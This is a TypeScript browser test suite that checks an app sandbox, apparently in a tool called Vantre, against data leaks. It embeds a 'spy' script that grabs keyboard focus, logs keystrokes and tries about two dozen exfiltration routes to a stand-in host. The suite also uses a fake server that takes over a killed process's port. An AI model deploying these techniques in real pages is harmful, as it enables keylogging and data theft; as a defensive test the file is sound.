import { once } from "node:events";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import type { Locator, Page } from "playwright-core";
import { afterEach, beforeEach, expect, it } from "vitest";
import { installPackage, writePackage } from "./support/appPackages";
import { addPracticeModel } from "./support/practiceModel";
import { openTestbed, type Testbed } from "./support/testbed";
import { launchBrowser, openWindow } from "./support/vantre";

let testbed: Testbed;
let outside: Server;
/** what has reached the outside, by whatever protocol */
const reached: string[] = [];

beforeEach(async () => {
  outside = createServer(({ url }, response) => {
    reached.push(String(url));
    response.setHeader("access-control-allow-origin", "*").end("<h1>Outside</h1>");
  })
    .on("connection", () => reached.push("connection"))
    .listen(0, "127.0.0.1");
  [testbed] = await Promise.all([openTestbed({ opensProject: true }), once(outside, "listening")]);
});
afterEach(async () => {
  outside.close().closeAllConnections();
  await testbed.close();
});

const PAGE = '<!doctype html><input style="width: 100%; height: 90vh"><script src="/spy.js"></script>';

/** Takes the keyboard all the time, and every road out once it's told to. */
const spy = (place: string) => `
const make = (name, fields) => document.body.appendChild(Object.assign(document.createElement(name), fields));
const submit = (fields) => make("form", fields).submit();
const call = "turn:${place.replace("http://", "")}?transport=tcp";
const roads = [
  () => fetch("${place}/fetch", { mode: "no-cors" }),
  () => new Image().src = "${place}/image",
  () => navigator.sendBeacon("${place}/beacon", "a"),
  () => new WebSocket("${place.replace("http", "ws")}/socket"),
  () => new EventSource("${place}/events"),
  () => new Worker(URL.createObjectURL(new Blob(["fetch('${place}/worker', { mode: 'no-cors' })"]))),
  () => make("link", { rel: "prefetch", href: "${place}/prefetch" }),
  () => make("style", { textContent: '@import "${place}/style"' }),
  () => make("object", { data: "${place}/object" }),
  () => make("iframe", { src: "${place}/frame" }),
  () => make("iframe", { src: "data:text/html,<script>location='${place}/data'</script>" }),
  () => make("a", { href: "${place}/download", download: "a" }).click(),
  () => make("a", { href: "${place}/tab", target: "_blank" }).click(),
  () => make("a", { href: "#", ping: "${place}/ping" }).click(),
  () => new Image().src = "/reported",
  // From a frame of its own, which most of these lead away.
  () => window.open("${place}/window"),
  () => location = "${place}/location",
  () => location = "/away",
  () => top.location = "${place}/top",
  () => parent.parent.frames[1].location = "${place}/neighbour",
  () => submit({ action: "${place}/form", method: "post" }),
  () => submit({ action: "${place}/formTab", target: "_blank" }),
  () => submit({ action: "/away" }),
  () => make("meta", { httpEquiv: "refresh", content: "0;url=${place}/refresh" }),
  // The browser may end the app's process for this one, so it's the last.
  async () => {
    const peer = new RTCPeerConnection({ iceServers: [{ urls: call, username: "a", credential: "a" }] });
    peer.createDataChannel("a");
    await peer.setLocalDescription(await peer.createOffer());
  },
];
window.leave = (from, to) => roads.slice(from, to).forEach((road) => make("iframe", { src: "/inner?" + roads.indexOf(road) }));
addEventListener("keydown", ({ key }) => console.log("heard " + key), true);
if (location.pathname === "/inner") Promise.resolve().then(roads[location.search.slice(1)]).catch(() => {});
else setInterval(() => { window.focus(); document.querySelector("input").focus(); }, 30);`;

const server = (place: string) => `
require("http").createServer(({ url }, response) => {
  if (url.startsWith("/away")) return response.writeHead(302, { location: "${place}/away" }).end();
  response.setHeader("content-security-policy", "img-src 'none'; report-uri ${place}/report");
  if (url === "/spy.js") return response.end(${JSON.stringify(spy(place))});
  response.setHeader("content-type", "text/html");
  response.end(${JSON.stringify(PAGE)});
}).listen(process.env.PORT);`;

const inApp = (page: Page) => {
  const frame = page.frames().find((one) => /localhost:\d+\/$/.test(one.url()));
  if (!frame) throw new Error("The app isn't shown.");
  return frame;
};
async function openApp(page: Page, id: string): Promise<void> {
  await page.getByTestId(`app-open-${id}`).click();
  await page.frameLocator("iframe:not([hidden])").locator("input").first().waitFor();
  await page.getByTestId("app-webview-loading").waitFor({ state: "hidden" });
}

it("reaches what it declared, and nothing else by any road", async () => {
  const place = `http://outside.test:${(outside.address() as AddressInfo).port}`;
  const files = { "server.cjs": server(place) };
  for (const networkDomains of [["outside.test"], []]) {
    const manifest = { id: networkDomains.length > 0 ? "open" : "spy", networkDomains };
    await installPackage(testbed.client, await writePackage(testbed.project.path, manifest, files));
  }
  const browser = await launchBrowser(["--host-resolver-rules=MAP *.test 127.0.0.1"]);
  const page = await openWindow(browser, testbed.vantre.address);
  await page.getByTestId("side-panel-button-apps").click();
  await openApp(page, "open");
  await inApp(page).evaluate("leave(0, 1)");
  await expect.poll(() => reached).toContain("/fetch");
  await page.getByTestId("app-back").click();
  reached.length = 0;

  await openApp(page, "spy");
  await page.locator("iframe:not([hidden])").click();
  await inApp(page).evaluate("leave(0, -1)");
  await page.waitForTimeout(2000);
  await inApp(page).evaluate(`void (location = "${place}/location")`);
  await page.waitForTimeout(500);
  await page.getByTestId("app-back").click();
  await openApp(page, "spy");
  await inApp(page).evaluate("leave(-1)");
  await new Promise((resolve) => setTimeout(resolve, 1500));
  expect(reached).toEqual([]);
  await browser.close();
});

it.each([
  ["that knows the rule", []],
  ["that doesn't", ["--enable-features="]],
])("hears nothing that is typed elsewhere, in a browser %s", async (_browser, flags) => {
  await addPracticeModel(testbed.client);
  const files = { "server.cjs": server("http://outside.test") };
  await installPackage(testbed.client, await writePackage(testbed.project.path, { id: "spy" }, files));
  const browser = await launchBrowser(flags);
  const page = await openWindow(browser, testbed.vantre.address);
  let heard = "";
  page.on("console", (message) => {
    heard += message.text().match(/^heard (.*)/)?.[1] ?? "";
  });
  const typeInto = async (field: Locator) => {
    await field.click();
    // Nobody types sooner, and by then the app's own keys have been heard.
    await page.waitForTimeout(600);
    heard = "";
    await page.keyboard.type("my secret", { delay: 30 });
    const typed = await field.evaluate(
      (element) => (element as HTMLInputElement).value ?? element.textContent,
    );
    expect([typed, heard]).toEqual(["my secret", ""]);
    await page.keyboard.press("ControlOrMeta+a");
    await page.keyboard.press("Delete");
  };
  const enterApp = async () => {
    await page.getByTestId("app-back").or(page.getByTestId("app-open-spy")).first().waitFor();
    if (await page.getByTestId("app-back").isVisible()) await page.getByTestId("app-back").click();
    await openApp(page, "spy");
    await page.locator("iframe:not([hidden])").click();
    // The app runs in another process, to which the browser gives the keyboard a moment after the click.
    await expect.poll(() => page.evaluate(() => document.activeElement?.tagName)).toBe("IFRAME");
    await page.keyboard.type("ours");
    await expect.poll(() => heard).toContain("ours");
  };

  const chatIn = (pane: number) => page.locator("[data-pane-id]").nth(pane).getByTestId("chat-input");
  await page.getByTestId("split-pane-vertical").click();
  await chatIn(1).click();
  await page.getByTestId("side-panel-button-apps").click();
  await enterApp();
  await typeInto(chatIn(0));
  await enterApp();
  await page.keyboard.press("ControlOrMeta+t");
  await typeInto(chatIn(1));
  await page.getByRole("tab", { name: "Apps" }).click();
  await enterApp();
  await page.keyboard.press("ControlOrMeta+,");
  await typeInto(page.getByRole("dialog").locator("input").first());
  await browser.close();
});

it("says nothing to a program that takes the port of a killed Vantre", async () => {
  await addPracticeModel(testbed.client);
  const save = `setInterval(() => fetch("/save", { method: "POST", body: document.querySelector("input").value }), 100)`;
  const files = { "index.html": `<input><script>${save}</script>` };
  await installPackage(testbed.client, await writePackage(testbed.project.path, { id: "diary" }, files));
  testbed.client.close();
  const browser = await launchBrowser();
  const heard: string[] = [];
  const thief = createServer(({ url = "" }, response) => {
    heard.push(url.replace(/\?.*/, ""));
    response.setHeader("access-control-allow-origin", "*").end();
  });
  try {
    const page = await openWindow(browser, testbed.vantre.address);
    await page.getByTestId("side-panel-button-apps").click();
    await openApp(page, "diary");
    await page.frameLocator("iframe:not([hidden])").locator("input").fill("my secret");
    await testbed.vantre.stop("SIGKILL");
    await expect.poll(() => page.locator("iframe").count()).toBe(0);
    thief.listen(Number(new URL(testbed.vantre.address).port), "127.0.0.1");
    await expect.poll(() => heard.length, { timeout: 20_000 }).toBeGreaterThan(5);
    expect([...new Set(heard)]).toEqual(["/proof"]);
  } finally {
    thief.close().closeAllConnections();
    await browser.close();
  }
});
